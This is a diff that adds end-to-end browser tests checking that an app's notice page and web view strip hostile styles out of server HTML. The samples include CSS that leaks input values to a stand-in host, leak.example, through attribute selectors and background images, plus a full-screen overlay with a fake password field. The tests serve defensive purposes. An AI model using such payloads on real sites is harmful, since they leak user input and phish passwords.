@@ -74,6 +74,67 @@ test.describe('hostile server HTML', () => {
   });
 });
 
+test.describe('hostile styles in server HTML', () => {
+  // each would load from this address, or cover the app, were its style to survive
+  const outside = 'https://leak.example';
+  const notices = [
+    [
+      'a style sheet',
+      `<p>Please read this notice before your visit.</p><style>input[value^="D"]{background-image:url(${outside}/D)} body{background-image:url(${outside}/body)}</style>`,
+    ],
+    [
+      'a full-screen overlay',
+      `<p>Please read this notice before your visit.</p><div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:url(${outside}/overlay) white"><input type="password" placeholder="Password"></div>`,
+    ],
+    [
+      'a CSS address in an attribute',
+      `<p style="background-image:url(${outside}/attribute);color:#c00">Please read this notice before your visit.</p>`,
+    ],
+    [
+      'a password field',
+      `<p>Please read this notice before your visit.</p><input type="password" name="password" style="position:absolute;top:0;left:0;width:100%;height:100%">`,
+    ],
+  ] as const;
+
+  for (const [name, html] of notices) {
+    test(`${name} leaves no style behind and loads nothing from outside, on the rich page and in the web view`, async ({
+      page,
+      request,
+      backend,
+    }) => {
+      const outsideRequests: string[] = [];
+      page.on('request', (sent) => {
+        const url = sent.url();
+        if (/^(?:https?|wss?):/.test(url) && new URL(url).origin !== backend.url) outsideRequests.push(url);
+      });
+      await backend.control(request, 'hostileNotice', { noticeCode: 'VI_DECOCTION', html });
+      await start(page);
+
+      await push(page, '/rich', { noticeCode: 'VI_DECOCTION' });
+      const notice = page.locator('[data-page="rich"]');
+      await expect(notice.getByText('Please read this notice before your visit.')).toBeVisible();
+      expect(await notice.locator('style, [style*="position"], [style*="url"]').count()).toBe(0);
+      const leakingSheets = await page.evaluate(
+        (address) =>
+          [...document.querySelectorAll('style')].filter((sheet) => sheet.textContent?.includes(address))
+            .length,
+        outside,
+      );
+      expect(leakingSheets).toBe(0);
+
+      await push(page, '/web_view', { title: 'Notice', url: html });
+      const frame = page.frameLocator('iframe[title="Notice"]');
+      await expect(frame.getByText('Please read this notice before your visit.')).toBeVisible();
+      expect(await frame.locator('body [style*="position"], body [style*="url"], body style').count()).toBe(
+        0,
+      );
+
+      await page.waitForTimeout(300);
+      expect(outsideRequests).toEqual([]);
+    });
+  }
+});
+
 test.describe('the rich notice page', () => {
   const languages = [
     { label: 'English', title: 'Appointment Reminders', file: 'en' },
